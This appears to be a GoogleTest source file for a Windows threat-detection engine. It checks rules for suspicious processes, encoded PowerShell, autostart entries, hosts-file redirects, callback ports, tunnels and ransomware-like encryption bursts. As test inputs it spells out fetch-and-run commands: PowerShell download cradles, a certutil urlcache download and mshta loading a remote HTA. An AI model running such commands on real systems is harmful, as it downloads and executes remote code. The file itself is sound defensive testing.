// SPDX-License-Identifier: MIT
// The Windows engine's rules, on records as the sentinels build them.
#include "AutostartRules.h"
#include "BurstRules.h"
#include "CommandLine.h"
#include "HostsRules.h"
#include "NetworkRules.h"
#include "ProcessRules.h"

#include <QRandomGenerator>
#include <QSet>

#include <gtest/gtest.h>

using namespace tarnwick;
using namespace tarnwick::win;

namespace {

// Builds the argument that PowerShell's encoded-command option takes: the script's UTF-16 code
// units as raw bytes, in host order (UTF-16LE on x86), then base64. For example "A" gives the
// bytes 41 00 and so "QQA=".
QString encode(const QString& script)
{
    // size() counts UTF-16 code units and each one is two bytes, so "iex" becomes six bytes.
    QByteArray raw(reinterpret_cast<const char*>(script.utf16()), script.size() * 2);
    return QString::fromLatin1(raw.toBase64());
}

// The folder set the rules compare image paths against, all lower case with backslashes. The
// process cases use mixed case and forward slashes and still expect a match, so the rules must
// normalise the path before comparing.
WritableFolders folders()
{
    WritableFolders f;
    // Two temp folders are listed, so a path only needs to fall under one of them.
    f.temp = {QStringLiteral("c:\\users\\ada\\appdata\\local\\temp"), QStringLiteral("c:\\windows\\temp")};
    f.appData = {QStringLiteral("c:\\users\\ada\\appdata\\roaming")};
    f.downloads = {QStringLiteral("c:\\users\\ada\\downloads")};
    f.publicDirs = {QStringLiteral("c:\\users\\public")};
    return f;
}

// Reduces findings to their rule names so the comparison ignores order and repeats; the order of
// the findings is checked separately through the first finding's severity.
QSet<QString> rulesOf(const QList<WinFinding>& fs)
{
    QSet<QString> out;
    for (const WinFinding& f : fs)
        out.insert(f.rule);
    return out;
}

} // namespace

// The C runtime rules: 2n backslashes before a quote give n backslashes and the quote toggles
// quoting; 2n+1 give n backslashes and a literal quote. For a\\\"b, three backslashes give one
// backslash plus a quote, so a\"b; for "c\\" two give one, and the quote closes, so c\. Inside
// quotes "" yields one literal quote, so "a""b" gives a"b. A line of only spaces gives no
// arguments.
TEST(CommandLine, SplitsAsTheCRuntimeDoes)
{
    struct Case {
        QString line;
        QStringList args;
    } cases[] = {
        {QStringLiteral(R"("C:\Program Files\a.exe" -x "b c")"), {QStringLiteral(R"(C:\Program Files\a.exe)"), "-x", "b c"}},
        {QStringLiteral(R"(C:\a\b.exe a\\\"b "c\\" d)"), {QStringLiteral(R"(C:\a\b.exe)"), QStringLiteral(R"(a\"b)"), QStringLiteral(R"(c\)"), "d"}},
        {QStringLiteral(R"(x.exe "a""b" "c d")"), {"x.exe", QStringLiteral(R"(a"b)"), "c d"}},
        // In the program part quotes only group: no escapes.
        {QStringLiteral(R"("C:\a b\"x.exe -q)"), {QStringLiteral(R"(C:\a b\x.exe)"), "-q"}},
        {QStringLiteral("   "), {}},
    };
    // The failing line is streamed so the message names the case.
    for (const Case& c : cases)
        EXPECT_EQ(splitCommandLine(c.line), c.args) << c.line.toStdString();
}

// The options accepted are -e, -enc, -encodedc and /EncodedCommand in any case, plus -EC, which is
// not a prefix of EncodedCommand and so has to be matched on its own. -ExecutionPolicy also starts
// with -e but is not decoded.
TEST(CommandLine, DecodesEveryAbbreviationOfEncodedCommandButNotOtherOptions)
{
    const QString script = QStringLiteral("IEX (New-Object Net.WebClient).DownloadString('http://x/y')");
    // Each accepted form, with a dash or a slash and in any case, must give back the exact script.
    for (const char* opt : {"-e", "-EC", "-enc", "/EncodedCommand", "-encodedc"}) {
        const auto got = encodedPowerShellCommand({QStringLiteral("powershell"), QString::fromLatin1(opt), encode(script)});
        ASSERT_TRUE(got) << opt;
        EXPECT_EQ(*got, script);
    }
    // The value after an option that is not an encoded-command form is left alone even when it is
    // valid base64.
    EXPECT_FALSE(encodedPowerShellCommand({"powershell", "-ExecutionPolicy", encode(script)}));
    // A value that is not valid base64 gives nullopt rather than garbage text.
    EXPECT_FALSE(encodedPowerShellCommand({"powershell", "-enc", "not base64!"}));
    // The option as the last argument, with no value after it, also gives nullopt.
    EXPECT_FALSE(encodedPowerShellCommand({"powershell", "-enc"}));
}

// The first finding carries the highest severity: the renamed cmd in temp lists both rules but
// reports high. Downloads rates low, while temp, roaming and the public profile rate medium.
// AppData\Local\Programs is not flagged because only Local\Temp is in the temp list, and
// Downloads2 is not flagged either, so matching is by whole folder, not by string prefix. -enc
// after a program that is not PowerShell is not decoded, and certutil named c.exe still hits
// lolbin-fetch through its kind.
TEST(ProcessRules, JudgeNewProcessesByWhatTheyAreAndWhereTheyRunFrom)
{
    const QString cradle = encode(QStringLiteral("iwr http://203.0.113.5/a.ps1 | iex"));
    struct Case {
        const char* name;
        QString image;
        QString cmdline;
        ExeKind kind;
        ExeKind parent;
        QSet<QString> rules;
        Severity top;
    } cases[] = {
        {"program in temp", R"(C:\Users\Ada\AppData\Local\Temp\setup.exe)", "setup.exe", {}, {},
         {"user-writable-folder"}, Severity::medium},
        {"installer from downloads", R"(C:\Users\ada\Downloads\tool.exe)", "tool.exe", {}, {}, {"user-writable-folder"},
         Severity::low},
        {"public profile", R"(c:/users/public/x.exe)", "x.exe", {}, {}, {"user-writable-folder"}, Severity::medium},
        {"roaming application data", R"(C:\Users\ada\AppData\Roaming\upd\u.exe)", "u.exe", {}, {},
         {"user-writable-folder"}, Severity::medium},
        {"per-user install", R"(C:\Users\ada\AppData\Local\Programs\Editor\editor.exe)", "editor.exe", {}, {}, {},
         Severity::info},
        {"renamed cmd in temp", R"(C:\Users\ada\AppData\Local\Temp\svch0st.exe)", "svch0st.exe", {"cmd.exe", ""}, {},
         {"renamed-system-program", "user-writable-folder"}, Severity::high},
        {"cmd in its own folder", R"(C:\Windows\System32\cmd.exe)", "cmd.exe /c dir", {"cmd.exe", ""}, {}, {},
         Severity::info},
        {"folder with a similar prefix", R"(C:\Users\ada\Downloads2\x.exe)", "x.exe", {}, {}, {}, Severity::info},
        {"word starts powershell", R"(C:\Windows\System32\WindowsPowerShell\v1.0\powershell.exe)", "powershell -nop",
         {"powershell.exe", ""}, {"", "winword.exe"}, {"office-spawns-shell"}, Severity::high},
        {"browser named like word but is notepad", R"(C:\Windows\System32\cmd.exe)", "cmd", {"cmd.exe", ""},
         {"notepad.exe", "notepad.exe"}, {}, Severity::info},
        {"encoded download", R"(C:\Windows\System32\WindowsPowerShell\v1.0\powershell.exe)",
         "powershell -w hidden -enc " + cradle, {"powershell.exe", ""}, {}, {"encoded-powershell"}, Severity::critical},
        {"encoded option on another program", R"(C:\Program Files\app\app.exe)", "app.exe -enc " + cradle, {}, {}, {},
         Severity::info},
        {"certutil fetches", R"(C:\Windows\System32\certutil.exe)",
         "certutil -urlcache -split -f http://203.0.113.5/p.exe p.exe", {"certutil.exe", ""}, {}, {"lolbin-fetch"},
         Severity::high},
        {"certutil renamed still fetches", R"(C:\Users\Public\c.exe)", "c.exe /urlcache /f https://x/p p",
         {"certutil.exe", ""}, {}, {"lolbin-fetch", "renamed-system-program", "user-writable-folder"}, Severity::high},
        {"mshta url", R"(C:\Windows\System32\mshta.exe)", "mshta https://203.0.113.5/a.hta", {"mshta.exe", ""}, {},
         {"lolbin-fetch"}, Severity::high},
        {"certutil hashes a file", R"(C:\Windows\System32\certutil.exe)", "certutil -hashfile a.txt", {"certutil.exe", ""},
         {}, {}, Severity::info},
    };
    // Every case runs with the same pids, so the pid check below shows that the finding takes its
    // pid from the record.
    for (const Case& c : cases) {
        ProcessRecord p;
        p.pid = 100;
        p.ppid = 50;
        p.image = c.image;
        p.cmdline = c.cmdline;
        p.kind = c.kind;
        p.parentKind = c.parent;
        // A fresh folder set is built for each case, so no case can affect another.
        const QList<WinFinding> got = judgeProcess(p, folders());
        EXPECT_EQ(rulesOf(got), c.rules) << c.name;
        // Severity, source and pid are checked only when there is a finding; cases that expect
        // none are covered by the rule set comparison.
        if (!got.isEmpty()) {
            EXPECT_EQ(got.first().severity, c.top) << c.name;
            EXPECT_EQ(got.first().source, Source::process) << c.name;
            EXPECT_EQ(got.first().pid, 100) << c.name;
        }
    }
}

// A script host is flagged shell for any remote address and also while the connection is only in
// SYN_SENT. On loopback it is flagged only on a callback port: 4444 is flagged, 8080 is not.
// TIME_WAIT counts as closed. The loopback 4444 case reports shell, not callback, so the shell
// check comes first. Callback ports are flagged even with no known owner, and the tunnel program
// is found by its original name, not by its image.
TEST(NetworkRules, FlagShellsTunnelsAndCallbackPorts)
{
    ProcessRecord script;
    script.pid = 7;
    // The three owners differ only in pid and in one ExeKind field; nothing else about them is
    // set.
    script.kind.systemProgram = QStringLiteral("cscript.exe");
    ProcessRecord browser;
    browser.pid = 8;
    browser.kind.originalName = QStringLiteral("firefox.exe");
    ProcessRecord ngrok;
    ngrok.pid = 9;
    ngrok.kind.originalName = QStringLiteral("ngrok.exe");
    struct Case {
        const char* name;
        std::optional<ProcessRecord> owner;
        QString remote;
        quint16 port;
        QString state;
        QString flag;
    } cases[] = {
        {"script host to a remote web server", script, "203.0.113.9", 443, "ESTABLISHED", "shell"},
        {"script host to loopback callback port", script, "127.0.0.1", 4444, "ESTABLISHED", "shell"},
        {"script host to a loopback service", script, "127.0.0.1", 8080, "ESTABLISHED", "ok"},
        {"script host connecting", script, "203.0.113.9", 80, "SYN_SENT", "shell"},
        {"script host after close", script, "203.0.113.9", 80, "TIME_WAIT", "ok"},
        {"browser to the web", browser, "203.0.113.9", 443, "ESTABLISHED", "ok"},
        {"browser to a callback port", browser, "203.0.113.9", 31337, "ESTABLISHED", "callback"},
        {"unknown owner on a callback port", std::nullopt, "203.0.113.9", 4444, "ESTABLISHED", "callback"},
        {"tunnel", ngrok, "203.0.113.9", 443, "ESTABLISHED", "tunnel"},
    };
    for (const Case& c : cases) {
        TcpRecord r;
        r.remoteAddr = c.remote;
        r.remotePort = c.port;
        r.state = c.state;
        r.owner = c.owner;
        // connFlag gives the string label that the connections list stores.
        EXPECT_EQ(connFlag(r), c.flag) << c.name;
        const auto f = judgeConnection(r);
        // judgeConnection returns a finding exactly when the flag is not "ok".
        EXPECT_EQ(f.has_value(), c.flag != u"ok") << c.name;
        if (f) {
            EXPECT_EQ(f->source, Source::network) << c.name;
            // The finding has a pid only when the connection has an owner; the unknown-owner case
            // still gives a finding, just without a pid.
            EXPECT_EQ(f->pid.has_value(), c.owner.has_value()) << c.name;
        }
    }
}

// The rating comes from the program and from the place kind. Program Files rates low, somewhere
// else rates medium, and temp rates high. An image-options debugger is high even when it is an
// installed program. A winlogon shell value is high because of the second program it names in the
// public profile. An encoded PowerShell download and mshta on a URL are critical, and cmd running
// a batch or a batch file in Startup is high.
TEST(AutostartRules, RateEachEntryByWhatItRuns)
{
    const QString cradle = encode(QStringLiteral("(New-Object Net.WebClient).DownloadFile('http://x/a','a.exe')"));
    struct Case {
        const char* name;
        QString command;
        QString program;
        ExeKind kind;
        AutostartPlace where;
        Severity sev;
    } cases[] = {
        {"installed program", R"("C:\Program Files\Vendor\agent.exe" /tray)", R"(C:\Program Files\Vendor\agent.exe)",
         {}, AutostartPlace::runKey, Severity::low},
        {"program in temp", R"(C:\Users\ada\AppData\Local\Temp\u.exe)", R"(C:\Users\ada\AppData\Local\Temp\u.exe)", {},
         AutostartPlace::runKey, Severity::high},
        {"program elsewhere", R"(D:\tools\t.exe)", R"(D:\tools\t.exe)", {}, AutostartPlace::runKey, Severity::medium},
        {"debugger that is an installed program", R"(C:\Program Files\dbg\dbg.exe)",
         R"(C:\Program Files\dbg\dbg.exe)", {}, AutostartPlace::ifeo, Severity::high},
        {"winlogon shell", R"(explorer.exe, C:\Users\Public\x.exe)", R"(C:\Windows\explorer.exe)", {},
         AutostartPlace::winlogon, Severity::high},
        {"powershell with an encoded download", "powershell -enc " + cradle,
         R"(C:\Windows\System32\WindowsPowerShell\v1.0\powershell.exe)", {"powershell.exe", ""},
         AutostartPlace::runKey, Severity::critical},
        {"mshta from a URL", "mshta http://203.0.113.5/x.hta", R"(C:\Windows\System32\mshta.exe)", {"mshta.exe", ""},
         AutostartPlace::runKey, Severity::critical},
        {"cmd running a batch", R"(cmd /c C:\x.bat)", R"(C:\Windows\System32\cmd.exe)", {"cmd.exe", ""},
         AutostartPlace::runKey, Severity::high},
        {"batch file in a startup folder", R"(C:\ProgramData\Microsoft\Windows\Start Menu\Programs\StartUp\a.bat)",
         R"(C:\ProgramData\Microsoft\Windows\Start Menu\Programs\StartUp\a.bat)", {},
         AutostartPlace::startupFolder, Severity::high},
    };
    for (const Case& c : cases) {
        AutostartEntry e;
        // The place text is the same Run key for every case, even the debugger and Startup ones,
        // so the severity must follow `where` and not this string.
        e.place = QStringLiteral("HKLM\\Software\\Microsoft\\Windows\\CurrentVersion\\Run");
        e.name = QStringLiteral("x");
        e.command = c.command;
        e.program = c.program;
        e.kind = c.kind;
        e.where = c.where;
        const WinFinding f = judgeAutostart(e, folders(), false);
        EXPECT_EQ(f.severity, c.sev) << c.name;
        EXPECT_EQ(f.source, Source::persistence) << c.name;
        // The finding's extra text names the entry as "Entry: " followed by the value name.
        EXPECT_TRUE(f.extra.contains(QStringLiteral("Entry: x"))) << c.name;
    }
    // programOfCommand skips the leading spaces, takes the quoted program with its space intact
    // and drops the arguments.
    EXPECT_EQ(programOfCommand(QStringLiteral(R"(  "C:\a b\c.exe" -x)")), QStringLiteral(R"(C:\a b\c.exe)"));
}

// Only the first Exec action counts: the ComHandler action before it and the second Exec after it
// are ignored. The command is quoted even though it has no space in it. The CR/LF and spaces
// around it are trimmed, and &quot; and &amp; in the arguments are decoded.
TEST(AutostartRules, TaskCommandIsTheFirstProgramActionInEitherEncoding)
{
    const QString xml = QStringLiteral(
        "<?xml version=\"1.0\" encoding=\"UTF-16\"?>\r\n<Task><Actions Context=\"Author\">"
        "<ComHandler><ClassId>{1}</ClassId></ComHandler>"
        "<Exec>\r\n  <Command>%SystemRoot%\\System32\\cmd.exe</Command>\r\n"
        "  <Arguments>/c &quot;C:\\a b\\x.bat&quot; &amp; exit</Arguments></Exec>"
        "<Exec><Command>second.exe</Command></Exec></Actions></Task>");
    const QString want = QStringLiteral(R"("%SystemRoot%\System32\cmd.exe" /c "C:\a b\x.bat" & exit)");
    // FF FE is the UTF-16LE byte order mark; the same XML is then fed as UTF-8, and both must give
    // the same command.
    QByteArray utf16("\xff\xfe", 2);
    utf16.append(reinterpret_cast<const char*>(xml.utf16()), xml.size() * 2);
    EXPECT_EQ(taskCommand(utf16), want);
    EXPECT_EQ(taskCommand(xml.toUtf8()), want);
    // A task with no Exec action gives a null QString.
    EXPECT_EQ(taskCommand("<Task><Actions><ComHandler><ClassId>{1}</ClassId></ComHandler></Actions></Task>"), QString());
}

// Comment lines, blank lines and trailing "# ..." text are dropped, and CRLF and LF endings both
// work. Leading tabs and runs of spaces separate fields. A line gives one entry per name, names
// are lower-cased, and IPv6 addresses are kept as they are.
TEST(HostsRules, ParseEntriesAndRateRedirectsAboveBlocks)
{
    const QByteArray file = "# comment\r\n127.0.0.1 localhost\r\n\t203.0.113.7  Bank.Example  www.bank.example # x\n"
                            "0.0.0.0 ads.example\n::1 localhost\n\n";
    const QList<HostsEntry> got = parseHosts(file);
    const QList<HostsEntry> want{{"127.0.0.1", "localhost"},
                                 {"203.0.113.7", "bank.example"},
                                 {"203.0.113.7", "www.bank.example"},
                                 {"0.0.0.0", "ads.example"},
                                 {"::1", "localhost"}};
    EXPECT_EQ(got, want);
    struct Case {
        HostsEntry e;
        QString rule;
        Severity sev;
    } cases[] = {
        {{"203.0.113.7", "bank.example"}, "hosts-redirect", Severity::high},
        {{"0.0.0.0", "ads.example"}, "hosts-block", Severity::low},
        {{"127.0.0.1", "update.microsoft.com"}, "hosts-blocks-security", Severity::high},
        {{"0.0.0.0", "www.virustotal.com"}, "hosts-blocks-security", Severity::high},
    };
    for (const Case& c : cases) {
        // The hosts path is passed in so the finding can name the file it came from.
        const WinFinding f = judgeHostsEntry(c.e, QStringLiteral("C:\\Windows\\System32\\drivers\\etc\\hosts"));
        EXPECT_EQ(f.rule, c.rule) << c.e.name.toStdString();
        EXPECT_EQ(f.severity, c.sev) << c.e.name.toStdString();
        EXPECT_EQ(f.source, Source::dns);
    }
}

// With a fixed seed of 7 the random input is the same on every run. 4096 random bytes count as
// encrypted, 512 are too few to judge, and a zip signature in front is treated as a known format.
// One repeated byte and repeated English text both count as plain.
TEST(BurstRules, EncryptedLooksRandomWithoutAKnownFormat)
{
    QByteArray random(4096, 0);
    QRandomGenerator rng(7);
    for (char& c : random)
        c = char(rng.bounded(256));
    EXPECT_TRUE(looksEncrypted(random));
    EXPECT_FALSE(looksEncrypted(random.left(512))) << "too short to judge";
    EXPECT_FALSE(looksEncrypted(QByteArray("PK\x03\x04", 4) + random)) << "a zip archive";
    EXPECT_FALSE(looksEncrypted(QByteArray(4096, 'a')));
    QByteArray text;
    while (text.size() < 4096)
        text += "The quick brown fox jumps over the lazy dog. ";
    EXPECT_FALSE(looksEncrypted(text));
}

// With a count of 3 and a window of 1000 ms, events at 0, 100 and 200 fire once, and lastBurst
// holds their names in order. The window then stays quiet, so d, e and f do not fire again. For
// the second window, no three of 0, 600 and 1200 fall within 1000 ms, but 600, 1200 and 1500 span
// 900 ms, so the fourth event fires.
TEST(BurstRules, WindowFiresOnceAtTheCountThenWaitsForTheWindowToPass)
{
    BurstWindow w(3, 1000);
    EXPECT_FALSE(w.add(0, "a"));
    EXPECT_FALSE(w.add(100, "b"));
    EXPECT_TRUE(w.add(200, "c"));
    EXPECT_EQ(w.lastBurst(), (QStringList{"a", "b", "c"}));
    EXPECT_FALSE(w.add(300, "d"));
    EXPECT_FALSE(w.add(400, "e"));
    EXPECT_FALSE(w.add(500, "f")) << "still within the quiet time of the last burst";
    // Events spread wider than the window never make a burst.
    BurstWindow slow(3, 1000);
    EXPECT_FALSE(slow.add(0, "a"));
    EXPECT_FALSE(slow.add(600, "b"));
    EXPECT_FALSE(slow.add(1200, "c"));
    EXPECT_TRUE(slow.add(1500, "d"));
}
